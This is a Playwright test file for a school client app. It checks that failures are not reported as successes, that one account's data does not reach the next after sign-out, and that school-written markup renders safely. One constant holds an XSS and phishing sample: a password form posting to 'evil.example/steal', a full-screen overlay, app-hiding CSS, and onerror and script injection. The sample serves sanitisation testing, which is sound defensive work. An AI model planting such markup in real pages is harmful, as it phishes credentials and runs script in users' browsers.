// No failure silent or told as a success, no client's data shown to another, no school markup
// that phishes. Answers are bent in the browser (page.route) where a proxy or a network would.
import { test, expect, type Locator, type Page, type Route } from '@playwright/test';
import type { MethodName } from '../src/protocol';
import { demoLogins, freshSchool, seedIds, type LoggedMethod, type School } from './support/server';
import { buttonNamed, field, lookShot, menuEntry, openMenu, signIn, visible } from './support/ui';
import { answerDialog, classScreen, expectNotice, notice, openClass } from './support/classes';
import { openFilter, openSchedule, shownRows } from './support/schedule';

const X = seedIds.classes;
const ACTION_FAILED = 'Не удалось выполнить действие. Проверьте подключение к интернету и попробуйте еще раз';
/**
 * Set anew before each test, so it may be used inside test bodies but not while the describe
 * blocks and loops are building the test list.
 */
let school: School;

test.beforeEach(async ({ context }) => {
  school = await freshSchool(context);
  // the app's question about notifications after a sign-in is not what these tests look at
  await context.addInitScript(() => localStorage.setItem('kabinetPushDeclined', 'true'));
});

const LOAD_FAILED = 'Не удалось загрузить данные';

/** The side menu's "Выход"; from a screen opened on top of the dashboard, back to it first. */
async function signOut(page: Page): Promise<void> {
  // count() answers at once without waiting, so the screen must already have settled when this is
  // called. Zero visible menu buttons is taken to mean a screen with a back button, and one step
  // back is expected to reach the dashboard.
  if ((await page.locator('.side-menu-button:visible').count()) === 0) {
    await page.locator('ion-back-button:visible').click();
    await expect(visible(page, 'dash-screen')).toBeVisible();
  }
  await openMenu(page);
  await menuEntry(page, 'signOut').click();
  await expect(visible(page, 'login-screen')).toBeVisible();
}

/** The text lines of a screen's content once its placeholder is gone. */
async function shownLines(screen: Locator): Promise<string[]> {
  // The content has to be visible before the placeholder is counted: a count of zero is also true
  // of a screen that has not been drawn yet, and the text would then be read too early.
  await expect(screen.locator('ion-content')).toBeVisible();
  await expect(screen.locator('.wait-loading')).toHaveCount(0);
  const text = await screen.locator('ion-content').innerText();
  return text.split('\n').map((line) => line.trim()).filter((line) => line !== '');
}

/**
 * The app's calls carry the method name in a form-encoded body. A request without a body or
 * without that field gives an empty string, which equals no method name and so goes on untouched.
 */
const methodOf = (route: Route): string => new URLSearchParams(route.request().postData() ?? '').get('method') ?? '';

/** Routes the calls of one server method through `handle`; the others go on unchanged. */
async function onMethod(page: Page, method: MethodName, handle: (route: Route) => Promise<void>): Promise<void> {
  // fallback() hands the request to handlers registered earlier and, after the last of them, to
  // the network. That lets several onMethod and bend calls be stacked on one page, whereas
  // continue() here would skip the other handlers. Tests that lift the bending call unroute with
  // this same pattern, so the two strings must stay equal.
  await page.route('**/rest.php', (route) => (methodOf(route) === method ? handle(route) : route.fallback()));
}

/** The server's answer to the method, changed by `change` before the app sees it. */
function bend(page: Page, method: MethodName, change: (data: unknown) => unknown): Promise<void> {
  // The request really reaches the server, so it has its effect there, and only the answer is
  // altered. The body must be JSON, since it is parsed before change gets it.
  return onMethod(page, method, async (route) => {
    const response = await route.fetch();
    // status and body only: the server's headers would claim a compression the new body lacks
    await route.fulfill({ status: response.status(), json: change(await response.json()) });
  });
}

test.describe('the previous client\'s figures after a sign-out', () => {
  // In the failing case the parent's figures never arrive, in the slow case they arrive late. Both
  // leave a gap in which figures kept from the earlier sign-in would show.
  for (const parentReview of ['failing', 'slow'] as const) {
    test(`the parent never sees the student's figures (parent's review ${parentReview}) @ios`, async ({ page }) => {
      await signIn(page, demoLogins.demo.login, demoLogins.demo.password);
      const dash = visible(page, 'dash-screen');
      await expect(dash.locator('[data-tile="balance"] ion-badge')).toHaveText('3500');
      // The names are read while the student is signed in, because they are the texts searched for
      // on the parent's dashboard. The length check below keeps that last loop from passing with
      // nothing to look for.
      const studentRows = await dash.locator('.dash-abonement-name').allTextContents();
      expect(studentRows.length).toBeGreaterThan(0);
      await expect(dash.locator('.dash-card')).toBeVisible();

      await signOut(page);

      // Does nothing until the slow case replaces it with the resolver of the promise that holds
      // the answer back.
      let release = () => undefined as void;
      if (parentReview === 'failing') await school.fail('review', 500);
      else {
        // A promise runs its executor at once, so release is already the real resolver before the
        // route is registered and before the parent signs in.
        const held = new Promise<void>((resolve) => (release = resolve));
        // Registered only after the student has signed out, so the student's own review loads
        // normally and the parent's is the one held.
        await onMethod(page, 'review', async (route) => {
          await held;
          await route.continue();
        });
      }
      await signIn(page, demoLogins.parent.login, demoLogins.parent.password);
      const parentDash = visible(page, 'dash-screen');
      // An empty badge, a dash in place of the subscriptions and no card are the state expected
      // while no review has arrived. In the slow case these checks must come before release(), or
      // the parent's own figures could already be there.
      await expect(parentDash.locator('[data-tile="balance"] ion-badge')).toHaveText('');
      await expect(parentDash.locator('.dash-abonement')).toHaveCount(0);
      await expect(parentDash.locator('.dash-abonements .kabinet-empty-line')).toHaveText('―');
      await expect(parentDash.locator('.dash-card')).toHaveCount(0);
      // Once released, the badge has to fill before the comparison with 3500 below. An empty badge
      // is also "not 3500", so without this wait the check would say nothing about the loaded
      // figure.
      if (parentReview === 'slow') {
        release();
        await expect(parentDash.locator('[data-tile="balance"] ion-badge')).not.toHaveText('');
      }
      await expect(parentDash.locator('[data-tile="balance"] ion-badge')).not.toHaveText('3500');
      // Runs in both cases, after the failure or after the late answer. The exact match keeps a
      // longer text that merely contains a student's subscription name from counting as a hit.
      for (const row of studentRows) await expect(parentDash.getByText(row, { exact: true })).toHaveCount(0);
    });
  }
});

// The screens of a client's payments and content, each loaded by one method.
const CLIENT_LISTS: Array<{ name: string; address: string; screen: string; method: MethodName }> = [
  { name: 'finances', address: './#/menu/finances', screen: 'finances-screen', method: 'list_finances' },
  { name: 'bonuses', address: './#/menu/bonus', screen: 'bonuses-screen', method: 'list_bonuses' },
  { name: 'subscriptions', address: './#/menu/abonements', screen: 'abonements-screen', method: 'list_abonements' },
  { name: 'offers', address: './#/menu/buy-abonements', screen: 'offers-screen', method: 'list_template_abonements' },
  { name: 'invoices', address: './#/menu/invoices', screen: 'invoices-screen', method: 'list_invoices' },
  { name: 'messages', address: './#/menu/messages', screen: 'messages-screen', method: 'list_messages' },
  { name: 'notes', address: './#/menu/notes', screen: 'notes-screen', method: 'list_notes' },
  { name: 'group materials', address: './#/menu/groupMaterials', screen: 'group-materials-screen', method: 'list_group_materials' },
];

test.describe('the previous client\'s payments and content after a sign-out', () => {
  // One test for each list, all with the same steps: the student loads the list, signs out, the
  // parent's first load fails, and the retry succeeds.
  for (const list of CLIENT_LISTS) {
    test(`${list.name}: the parent's failed load offers the retry and shows none of the student's rows; the retry loads`, async ({ page }) => {
      await signIn(page, demoLogins.demo.login, demoLogins.demo.password);
      // A mark on window lives as long as the document. Going to an address that differs only
      // after the # keeps the document, so the mark survives the whole test unless something
      // reloads the page, which would also clear data held in memory and make the test pass for
      // the wrong reason.
      await page.evaluate(() => ((window as { __sameRun?: boolean }).__sameRun = true));
      await page.goto(list.address);
      const studentLines = await shownLines(visible(page, list.screen));
      // The student's list must have loaded and hold rows. With an empty or failed list there
      // would be nothing of the student's to find on the parent's screen.
      expect(studentLines).not.toContain('Список пуст');
      expect(studentLines).not.toContain(LOAD_FAILED);

      await signOut(page);
      // Armed after the student's load, which has to succeed, and before the parent opens the
      // list. The retry further down expects a 200, so the failure is meant for a single request.
      await school.fail(list.method, 500);
      await signIn(page, demoLogins.parent.login, demoLogins.parent.password);
      await page.goto(list.address);
      const screen = visible(page, list.screen);
      await expect(screen.locator('.load-failed-text')).toHaveText(LOAD_FAILED);
      // figures and dates of the student's rows (labels without them may be the parent's too)
      const parentLines = await shownLines(screen);
      // A line counts as leaked when it has a digit and also stood on the student's screen. A
      // shared line such as "1 200" would be reported, while a plain heading found on both screens
      // is left out.
      expect(parentLines.filter((line) => /\d/.test(line) && studentLines.includes(line))).toEqual([]);

      await buttonNamed(screen, 'Повторить').click();
      await expect(screen.locator('.load-failed')).toHaveCount(0);
      await expect(screen.locator('.wait-loading')).toHaveCount(0);
      // Only the last two entries matter, since the student's own load of the same method is in
      // the log before them. They show that the parent's load failed at the server and that the
      // retry button sent a new request.
      expect((await school.requestsOf(list.method)).map((r) => r.status).slice(-2)).toEqual([500, 200]);
      // all of it in one run of the app: nothing was reloaded away
      expect(await page.evaluate(() => (window as { __sameRun?: boolean }).__sameRun)).toBe(true);
    });
  }
});

// A proxy's page, a list, a bare text: none of them is the record a detail screen loads.
const NOT_RECORDS: Array<{ type: string; body: string }> = [
  { type: 'text/html', body: '<html><body><h1>Вход в сеть</h1></body></html>' },
  { type: 'application/json', body: '[]' },
  { type: 'application/json', body: '"ok"' },
];

/**
 * In each row, shown is a selector for something drawn from the loaded record. It has to be absent
 * after the wrong answer and present after the retry, so an element that is on the screen in both
 * states would not do.
 */
const DETAILS: Array<{ name: string; address: string; screen: string; method: MethodName; shown: string }> = [
  { name: 'a subscription', address: `./#/menu/abonement/${seedIds.abonements.englishVisits}`, screen: 'abonement-screen', method: 'get_abonement', shown: '.detail-row' },
  { name: 'an offer', address: `./#/menu/buy-abonement/${seedIds.templates.trial}`, screen: 'offer-screen', method: 'get_template_abonement', shown: '.detail-row' },
  { name: 'an invoice', address: `./#/menu/invoice/${seedIds.invoices.classPaid}`, screen: 'invoice-screen', method: 'get_invoice', shown: '.detail-row' },
  { name: 'a message', address: `./#/menu/message/${seedIds.messages.read}`, screen: 'message-screen', method: 'get_message', shown: '.mail-text' },
  { name: 'a note', address: `./#/menu/note/${seedIds.notes.plain}`, screen: 'note-screen', method: 'get_note', shown: '.note-description' },
  { name: 'a group of materials', address: `./#/menu/groupMaterial/${seedIds.groupMaterials.grammar}`, screen: 'group-material-screen', method: 'get_group_material', shown: '.group-entry-short' },
  { name: 'a news article', address: `./#/menu/news/${seedIds.news.exhibition}`, screen: 'news-screen', method: 'get_news', shown: '.article-view-text' },
  { name: 'a class payment', address: `./#/menu/class-payment/${X.registeredToPay}`, screen: 'class-payment-screen', method: 'get_class', shown: '.kabinet-rich' },
];

test.describe('a detail screen answered with something that is not its record', () => {
  DETAILS.forEach((detail, i) => {
    // The three wrong answers are dealt out in turn instead of trying each one on each screen.
    // Index 0 gets the HTML page, 1 the empty list, 2 the bare text, 3 the HTML page again, and
    // index 7 the empty list. Reordering the details changes which answer a screen is tested with.
    const answer = NOT_RECORDS[i % NOT_RECORDS.length];
    // Twelve characters are enough to tell the answers apart in the test titles: the HTML page is
    // cut to its opening html and body tags, while the two short bodies appear whole.
    test(`${detail.name} (${answer.body.slice(0, 12)}): the retry text, then a retry that shows it`, async ({ page }) => {
      await signIn(page, demoLogins.demo.login, demoLogins.demo.password);
      // The status is 200 each time, so the app can notice the trouble only from the body. The
      // route is set after the sign-in and before the address is opened, so the first load of the
      // record already meets it.
      await onMethod(page, detail.method, (route) => route.fulfill({ status: 200, contentType: answer.type, body: answer.body }));
      await page.goto(detail.address);
      const screen = visible(page, detail.screen);
      await expect(screen.locator('.load-failed-text')).toHaveText(LOAD_FAILED);
      await expect(screen.locator(detail.shown)).toHaveCount(0);

      // Given no handler, unroute drops every handler registered under this pattern. It must run
      // before the click, otherwise the retry would get the same wrong answer again.
      await page.unroute('**/rest.php');
      await buttonNamed(screen, 'Повторить').click();
      await expect(screen.locator(detail.shown).first()).toBeVisible();
      await expect(screen.locator('.load-failed')).toHaveCount(0);
    });
  });
});

test.describe('class actions that fail', () => {
  test('a 200 answer with an HTML body is no registration: no success notice, the screen unchanged @ios', async ({ page }) => {
    await signIn(page, demoLogins.demo.login, demoLogins.demo.password);
    // fulfill answers in the browser and the request never leaves it. That is why the server's log
    // is expected to hold no registration at the end of this test.
    await onMethod(page, 'registration_to_class', (route) =>
      route.fulfill({ status: 200, contentType: 'text/html', body: '<html><body><h1>Вход в сеть</h1></body></html>' }),
    );
    const screen = await openClass(page, X.freePlaces);
    await buttonNamed(screen, 'Записаться на занятие').click();
    await expectNotice(page, ACTION_FAILED);
    // The screen must still offer to sign up and must not offer to cancel, for on the server
    // nothing has changed.
    await expect(buttonNamed(screen, 'Записаться на занятие')).toBeVisible();
    await expect(buttonNamed(screen, 'Отказаться от посещения')).toHaveCount(0);
    expect(await school.requestsOf('registration_to_class')).toEqual([]);
  });

  test('a connection reset after the server registered: the notice, then the screen as the server holds it', async ({ page }) => {
    await signIn(page, demoLogins.demo.login, demoLogins.demo.password);
    // The fetch is awaited first, so the server has finished the registration by the time the
    // browser sees the connection break. Aborting without the fetch would test a request that
    // never arrived, which is a different case.
    await onMethod(page, 'registration_to_class', async (route) => {
      await route.fetch();
      await route.abort('connectionreset');
    });
    const screen = await openClass(page, X.freePlaces);
    await buttonNamed(screen, 'Записаться на занятие').click();
    await expect(notice(page)).toHaveText(ACTION_FAILED);
    // The app got no answer to its call, so the cancel button and the new status can come only
    // from reading the class again. Showing the old state here would invite the client to sign up
    // a second time.
    await expect(buttonNamed(screen, 'Отказаться от посещения')).toBeVisible();
    await expect(screen.locator('.registration-status')).toHaveText('Ваш статус записи: Записан.');
    await expect(buttonNamed(screen, 'Записаться на занятие')).toHaveCount(0);
    // Exactly one entry: the server accepted the registration, and the app did not quietly send
    // the call again after the break.
    expect((await school.requestsOf('registration_to_class')).map((r) => r.status)).toEqual([200]);
  });
});

/**
 * The top-up has a text of its own, while the other actions in the table below share
 * ACTION_FAILED.
 */
const INVOICE_ERROR = 'Ошибка создания счета. Пожалуйста, попробуйте ещё раз. В случае повторного возникновения ошибки обратитесь к администратору учебного центра.';
const PORTAL_PAGE = { status: 200, contentType: 'text/html', body: '<html><body><h1>Вход в сеть</h1></body></html>' };

/**
 * One row of the table that drives the portal page tests. The test signs in as login, opens
 * address, runs act on the screen, and then looks for notice and for the absence of success.
 */
interface PaymentOrContentAction {
  name: string;
  login: keyof typeof demoLogins;
  address: string;
  screen: string;
  /** the call answered with a captive portal's page */
  method: LoggedMethod;
  /**
   * Does what a client would do to start the action, up to the last click. It does not wait for
   * the outcome, which the test checks in the same way for each action.
   */
  act(screen: Locator, page: Page): Promise<void>;
  notice: string;
  /** the success the app must not tell */
  success: string;
  /** read again after the failure, whose outcome is unknown */
  readsAgain?: MethodName;
}

/**
 * The success field comes in two forms. A value ending in "-screen" names a screen that must not
 * open, as with 'abonement-screen', and any other value is a text that must not appear on the
 * page. A success text with that ending would be looked up as a screen.
 */
const ACTIONS: PaymentOrContentAction[] = [
  {
    name: 'an offer bought from the balance', login: 'demo', address: `./#/menu/buy-abonement/${seedIds.templates.trial}`, screen: 'offer-screen',
    method: 'pay_from_balance',
    // The purchase asks for confirmation, so the dialog has to be answered as part of the action.
    act: async (screen, page) => {
      await buttonNamed(screen, 'Оплатить с баланса').click();
      await answerDialog(page, 'Ок');
    },
    notice: ACTION_FAILED, success: 'abonement-screen', readsAgain: 'get_template_abonement',
  },
  {
    name: 'a feedback request', login: 'demo', address: './#/menu/requests', screen: 'requests-screen', method: 'create_request',
    act: async (screen) => {
      await screen.locator('ion-textarea.request-field textarea').fill('Когда начнутся занятия?');
      await screen.locator('ion-button.request-send').click();
    },
    notice: ACTION_FAILED, success: 'Ваше сообщение успешно отправлено',
  },
  {
    name: 'an account switch', login: 'parent', address: './#/menu/changeAccount', screen: 'relatives-screen', method: 'change_account',
    // The card marked own is passed over, so the click asks for a switch to a different account.
    act: (screen) => screen.locator('.relative-card:not(.own)').first().click(),
    notice: ACTION_FAILED, success: 'Вы успешно переключили аккаунт', readsAgain: 'menu',
  },
  {
    name: 'a balance top-up', login: 'demo', address: './#/menu/recharge', screen: 'recharge-screen', method: 'generate_invoice',
    act: async (screen) => {
      await field(screen, 'cost').fill('250');
      await buttonNamed(screen, 'Пополнить баланс').click();
    },
    notice: INVOICE_ERROR, success: 'invoice-screen',
  },
];

test.describe('payment and content actions answered with a portal page', () => {
  for (const action of ACTIONS) {
    test(`${action.name}: its own notice, no success${action.readsAgain ? ', the record read again' : ''}`, async ({ page }) => {
      await signIn(page, demoLogins[action.login].login, demoLogins[action.login].password);
      await page.goto(action.address);
      const screen = visible(page, action.screen);
      // The first load has to be over before the answers are replaced and the requests counted. A
      // load still under way could otherwise be counted later as the reading that follows the
      // failure.
      await expect(screen.locator('.wait-loading')).toHaveCount(0);
      // The invoice call is recognised by the entryPoint parameter in its address, while onMethod
      // looks at the body of calls to rest.php. Sending it through onMethod would leave it
      // unanswered by the portal page.
      if (action.method === 'generate_invoice') await page.route((url) => url.searchParams.get('entryPoint') === 'generate_invoice', (route) => route.fulfill(PORTAL_PAGE));
      else await onMethod(page, action.method, (route) => route.fulfill(PORTAL_PAGE));
      // The log already holds the reads made by the sign-in and by opening the screen, so only
      // growth past this number counts. With 2 reads before the action, the check at the end needs
      // at least 3.
      const before = action.readsAgain ? (await school.requestsOf(action.readsAgain)).length : 0;

      await action.act(screen, page);
      await expect(notice(page)).toHaveText(action.notice);
      // Waiting for the notice to go away gives a late success time to appear, so the absence
      // checks below look at the settled page and not at the first moment after the failure.
      await expect(notice(page)).toBeHidden();
      await expect(screen).toBeVisible();
      if (action.success.endsWith('-screen')) await expect(visible(page, action.success)).toHaveCount(0);
      else await expect(page.getByText(action.success)).toHaveCount(0);
      if (action.readsAgain) expect((await school.requestsOf(action.readsAgain)).length).toBeGreaterThan(before);
    });
  }
});

test('a failed class load says so and offers to try again; the retry shows the class @ios', async ({ page }) => {
  // Armed before the address is opened, so the very first load of the class fails. There is no
  // sign-in here: the class screen is opened as a guest.
  await school.fail('get_class', 500);
  await page.goto(`./#/menu/class/${X.freePlaces}`);
  const screen = classScreen(page, X.freePlaces);
  await expect(screen.locator('.load-failed-text')).toHaveText('Не удалось загрузить данные');
  await expect(screen.locator('.info-box')).toHaveCount(0);
  await buttonNamed(screen, 'Повторить').click();
  await expect(screen.locator('.info-box')).toBeVisible();
  await expect(screen.locator('.load-failed')).toHaveCount(0);
});

test('null elements in a schedule and in a filter list are skipped, the rest shows', async ({ page }) => {
  let classes = 0;
  // The real classes stay in the answer between two nulls, so 5 classes arrive as 7 elements. The
  // largest length is kept because the schedule may be asked for more than once, and one of the
  // answers may be empty.
  await bend(page, 'list_classes', (data) => {
    classes = Math.max(classes, (data as unknown[]).length);
    return [null, ...(data as unknown[]), null];
  });
  await bend(page, 'list_subjects', (data) => [null, ...(data as unknown[])]);
  await openSchedule(page);
  // Without a single real class the answer would be just two nulls, and the test could not show
  // that the rest of the list survives them.
  expect(classes).toBeGreaterThan(0);
  await expect(shownRows(page).first()).toBeVisible();
  const filter = await openFilter(page);
  await expect(filter.locator('ion-checkbox').first()).toBeVisible();
});

// Markup of every kind the school writes, with a password form, a full-screen overlay, a style
// element and scripts; every place that renders school markup must show it without any of them.
const VECTOR = [
  '<b class="probe-shown">Школьный текст</b>',
  '<form action="https://evil.example/steal" method="post"><input type="password" name="phish-password"><select name="phish-select"><option>1</option></select><textarea name="phish-text"></textarea><button type="submit">Войти</button></form>',
  '<div class="probe-overlay" style="position: fixed; inset: 0; z-index: 99999; background: #fff">Войдите заново</div>',
  '<p class="probe-sticky" style="POSITION:Sticky !important; top: 0">липкий</p>',
  '<style>ion-app { display: none !important }</style>',
  '<img src="x" onerror="window.__xss = 1"><script>window.__xss = 1</script><svg><style>ion-app{visibility:hidden}</style></svg>',
].join('');

/**
 * Replaces the named fields with the whole markup sample and keeps the others, so the record still
 * looks like one the screen accepts. A key the record lacks is added.
 */
const withVector = (record: unknown, ...keys: string[]): unknown => ({ ...(record as object), ...Object.fromEntries(keys.map((k) => [k, VECTOR])) });
/**
 * Changes only the first element and leaves the others as the server sent them. An empty list
 * stays empty, and the test would then fail while waiting for the sample's visible text, so the
 * seeded data must hold at least one row.
 */
const first = (list: unknown, ...keys: string[]): unknown => (list as unknown[]).map((item, i) => (i === 0 ? withVector(item, ...keys) : item));

/**
 * One place where school markup is shown: change puts the sample into the answer of method, and
 * address opens the screen that draws it. Without login, a signed-in place uses the demo account.
 */
interface MarkupPlace {
  name: string;
  signedIn: boolean;
  login?: keyof typeof demoLogins;
  method: MethodName;
  change(data: unknown): unknown;
  address: string;
  screen: string;
}

const PLACES: MarkupPlace[] = [
  { name: 'dashboard news and subscription names', signedIn: true, method: 'review', address: './#/menu/dash', screen: 'dash-screen',
    // News gets the sample in its first item only, subscriptions in each item, as the dashboard
    // may not show all of them.
    change: (d) => ({ ...(d as object), news: first((d as { news: unknown }).news, 'name'), abonements: (d as { abonements: unknown[] }).abonements.map((a) => withVector(a, 'template_name')) }) },
  { name: 'schedule class names', signedIn: false, method: 'list_classes', address: './#/menu/class-tabs/scheduler', screen: 'scheduler-screen', change: (d) => (d as unknown[]).map((c) => withVector(c, 'name')) },
  { name: 'class screen name, rating and notice', signedIn: true, method: 'get_class', address: `./#/menu/class/${X.attended}`, screen: 'class-screen', change: (d) => withVector(d, 'name', 'rating_translated', 'notice_app') },
  { name: 'my classes names', signedIn: true, method: 'list_my_classes', address: './#/menu/class-tabs/myclasses', screen: 'my-classes-screen', change: (d) => first(d, 'name') },
  { name: 'progress names and marks', signedIn: true, method: 'list_my_progress', address: './#/menu/progress', screen: 'progress-screen', change: (d) => ({ ...(d as object), list: first((d as { list: unknown }).list, 'name', 'rating_translated') }) },
  { name: 'homework list', signedIn: true, method: 'list_my_homework', address: './#/menu/homework', screen: 'homework-list-screen', change: (d) => ({ ...(d as object), list: first((d as { list: unknown }).list, 'name', 'homework') }) },
  { name: 'contacts page', signedIn: false, method: 'get_contact_info', address: './#/menu/contact-info', screen: 'contacts-screen', change: (d) => withVector(d, 'info') },
  { name: 'teacher description', signedIn: false, method: 'get_employee', address: `./#/menu/employee/${seedIds.employees.sokolova}`, screen: 'employee-screen', change: (d) => withVector(d, 'info_for_students') },
  { name: 'subject description', signedIn: false, method: 'get_subject', address: `./#/menu/subject/${seedIds.subjects.english}`, screen: 'subject-screen', change: (d) => withVector(d, 'info_for_contacts') },
  { name: 'sign-up consent text', signedIn: false, method: 'get_registration_settings', address: './#/signup', screen: 'signup-screen', change: (d) => withVector(d, 'personal_data') },
  { name: 'news list', signedIn: false, method: 'list_news', address: './#/menu/news', screen: 'list-news-screen', change: (d) => first(d, 'name', 'short_text') },
  { name: 'news article', signedIn: false, method: 'get_news', address: `./#/menu/news/${seedIds.news.exhibition}`, screen: 'news-screen', change: (d) => withVector(d, 'name', 'full_text') },
  { name: 'useful material', signedIn: false, method: 'get_news', address: `./#/menu/material/${seedIds.materials.readingList}`, screen: 'material-screen', change: (d) => withVector(d, 'name', 'full_text') },
  { name: 'group materials list', signedIn: true, method: 'list_group_materials', address: './#/menu/groupMaterials', screen: 'group-materials-screen', change: (d) => first(d, 'name', 'short_text') },
  { name: 'group of materials and its entries', signedIn: true, method: 'get_group_material', address: `./#/menu/groupMaterial/${seedIds.groupMaterials.grammar}`, screen: 'group-material-screen',
    // Both the group's own texts and the short text of its first entry are replaced. The spread
    // comes first so that the changed materials_news overrides the original list.
    change: (d) => ({ ...(withVector(d, 'name', 'full_text') as object), materials_news: first((d as { materials_news: unknown }).materials_news, 'short_text') }) },
  { name: 'group material entry', signedIn: true, method: 'get_group_material_entry', address: `./#/menu/materialEntry/${seedIds.groupMaterialEntries.grammarTenses}/${seedIds.groupMaterials.grammar}`, screen: 'group-material-entry-screen', change: (d) => withVector(d, 'name', 'full_text') },
  { name: 'messages list', signedIn: true, method: 'list_messages', address: './#/menu/messages', screen: 'messages-screen', change: (d) => first(d, 'message') },
  { name: 'message', signedIn: true, method: 'get_message', address: `./#/menu/message/${seedIds.messages.read}`, screen: 'message-screen', change: (d) => withVector(d, 'full_message') },
  { name: 'notes list', signedIn: true, method: 'list_notes', address: './#/menu/notes', screen: 'notes-screen', change: (d) => first(d, 'name') },
  { name: 'note', signedIn: true, method: 'get_note', address: `./#/menu/note/${seedIds.notes.plain}`, screen: 'note-screen', change: (d) => withVector(d, 'name', 'description') },
  { name: 'subscriptions list', signedIn: true, method: 'list_abonements', address: './#/menu/abonements', screen: 'abonements-screen', change: (d) => first(d, 'template_name') },
  { name: 'subscription', signedIn: true, method: 'get_abonement', address: `./#/menu/abonement/${seedIds.abonements.englishVisits}`, screen: 'abonement-screen', change: (d) => withVector(d, 'template_name', 'contact_notice') },
  { name: 'offers list', signedIn: true, method: 'list_template_abonements', address: './#/menu/buy-abonements', screen: 'offers-screen', change: (d) => first(d, 'name') },
  { name: 'offer', signedIn: true, method: 'get_template_abonement', address: `./#/menu/buy-abonement/${seedIds.templates.trial}`, screen: 'offer-screen', change: (d) => withVector(d, 'name', 'info_for_contacts') },
  { name: 'finances', signedIn: true, method: 'list_finances', address: './#/menu/finances', screen: 'finances-screen', change: (d) => first(d, 'most_class_name', 'most_abonements_name') },
  { name: 'bonuses', signedIn: true, method: 'list_bonuses', address: './#/menu/bonus', screen: 'bonuses-screen', change: (d) => first(d, 'most_class_name') },
  { name: 'invoices list', signedIn: true, method: 'list_invoices', address: './#/menu/invoices', screen: 'invoices-screen', change: (d) => (d as unknown[]).map((i) => withVector(i, 'parent_name')) },
  { name: 'invoice', signedIn: true, method: 'get_invoice', address: `./#/menu/invoice/${seedIds.invoices.classPaid}`, screen: 'invoice-screen', change: (d) => withVector(d, 'parent_name', 'gateway_name') },
  { name: 'class payment options', signedIn: true, method: 'get_class_form_payment', address: `./#/menu/class-payment/${X.registeredToPay}`, screen: 'class-payment-screen',
    change: (d) => ({ ...(d as object), abonements: first((d as { abonements: unknown }).abonements, 'name') }) },
  { name: 'related accounts', signedIn: true, login: 'parent', method: 'get_possible_accounts', address: './#/menu/changeAccount', screen: 'relatives-screen', change: (d) => first(d, 'full_name') },
];

test.describe('school markup that phishes', () => {
  for (const place of PLACES) {
    test(`${place.name}: no form, no fixed overlay, no style element, no script`, async ({ page }) => {
      if (place.signedIn) await signIn(page, demoLogins[place.login ?? 'demo'].login, demoLogins[place.login ?? 'demo'].password);
      // Set after the sign-in, whose own calls thus get the true answers. The route belongs to the
      // page and not to the document, so it still holds after the reload below.
      await bend(page, place.method, place.change);
      await page.goto(place.address);
      // a fresh start, so that the screen asks for its data under the bent answer
      await page.reload();
      const screen = visible(page, place.screen);
      // The harmless part of the sample must be on the screen first. It proves that the bent
      // answer was drawn, without which all the zeros below would be true of a screen that shows
      // nothing.
      await expect(screen.locator('.probe-shown').first()).toBeVisible();
      const found = await page.evaluate(() => {
        // The computed position is what the browser applies, in lower case and whatever way it was
        // written, so "POSITION:Sticky !important" is found as sticky. An element that was removed
        // altogether gives no entry, which is fine too: only fixed and sticky ones are counted.
        const positions = [...document.querySelectorAll('.probe-overlay, .probe-sticky')].map((el) => getComputedStyle(el).position);
        return {
          controls: document.querySelectorAll('form[action*="evil.example"], [name^="phish-"]').length,
          detached: positions.filter((p) => p === 'fixed' || p === 'sticky').length,
          appShown: getComputedStyle(document.querySelector('ion-app') as Element).display !== 'none' && getComputedStyle(document.querySelector('ion-app') as Element).visibility !== 'hidden',
          styleElements: [...document.querySelectorAll('style')].filter((s) => /ion-app\s*\{\s*(display|visibility)/.test(s.textContent ?? '')).length,
          handlers: document.querySelectorAll('[onerror]').length,
          executed: (window as { __xss?: number }).__xss ?? 0,
        };
      });
      // The whole result is compared at once, so a failure lists all six findings together. The
      // value executed turns 1 if either the image's error handler or the script ran, and appShown
      // turns false if one of the style elements hid the app.
      expect(found).toEqual({ controls: 0, detached: 0, appShown: true, styleElements: 0, handlers: 0, executed: 0 });
    });
  }
});

// Screens of one record each, with the text fields they cannot show without.
const RECORD_SCREENS: Array<{ name: string; address: string; screen: string; method: MethodName; texts: string[]; shown: string }> = [
  { name: 'a class', address: `./#/menu/class/${X.freePlaces}`, screen: 'class-screen', method: 'get_class', texts: ['name', 'date_start'], shown: '.class-band' },
  {
    name: 'a transfer target',
    address: `./#/menu/class-for-rewrite/${X.registered}/${X.freePlaces}`,
    screen: 'rewrite-class-screen',
    method: 'get_class',
    texts: ['name', 'date_start'],
    shown: '.class-band',
  },
  { name: 'homework', address: `./#/menu/homework/${X.attended}`, screen: 'homework-screen', method: 'get_class', texts: ['name', 'date_start'], shown: '.class-band' },
  { name: 'contacts', address: './#/menu/contact-info', screen: 'contacts-screen', method: 'get_contact_info', texts: ['info'], shown: '.directory-content' },
  { name: 'a teacher', address: `./#/menu/employee/${seedIds.employees.sokolova}`, screen: 'employee-screen', method: 'get_employee', texts: ['first_name', 'last_name'], shown: '.directory-name' },
  { name: 'a subject', address: `./#/menu/subject/${seedIds.subjects.english}`, screen: 'subject-screen', method: 'get_subject', texts: ['name'], shown: '.directory-name' },
];

type Bent = Record<string, unknown>;
/**
 * Each change is valid JSON and still an object, so only a check of the fields themselves can
 * reject it. For a class, whose texts are name and date_start, the second fault drops both keys
 * and the third sets them to 1000 and 1001.
 */
const WELL_FORMED_FAULTS: Array<{ name: string; change: (record: Bent, texts: string[]) => Bent }> = [
  { name: 'an empty record', change: () => ({}) },
  { name: 'a record without its fields', change: (record, texts) => Object.fromEntries(Object.entries(record).filter(([key]) => !texts.includes(key))) },
  { name: 'numbers where texts belong', change: (record, texts) => ({ ...record, ...Object.fromEntries(texts.map((key, i) => [key, 1000 + i])) }) },
];

test.describe('a detail screen answered with a well-formed record that is not its own', () => {
  for (const detail of RECORD_SCREENS) {
    // Six screens times three faults make 18 tests. Each signs in, gets the faulty record, and
    // then loads the true one.
    for (const fault of WELL_FORMED_FAULTS) {
      test(`${detail.name}, ${fault.name}: the retry text, then a retry that shows it`, async ({ page }) => {
        await signIn(page, demoLogins.demo.login, demoLogins.demo.password);
        // The fault is applied to each answer of the method, so a screen that asks for several
        // records with it, or asks twice, gets no intact one until the route is lifted.
        await bend(page, detail.method, (data) => fault.change(data as Bent, detail.texts));
        await page.goto(detail.address);
        const screen = visible(page, detail.screen);
        await expect(screen.locator('.load-failed-text')).toHaveText(LOAD_FAILED);
        // Checked after the failure text has appeared, so the load has ended and nothing of the
        // faulty record may have been drawn beside it.
        await expect(screen.locator(detail.shown)).toHaveCount(0);
        // One picture is enough, because the failure text is the same on each of these screens.
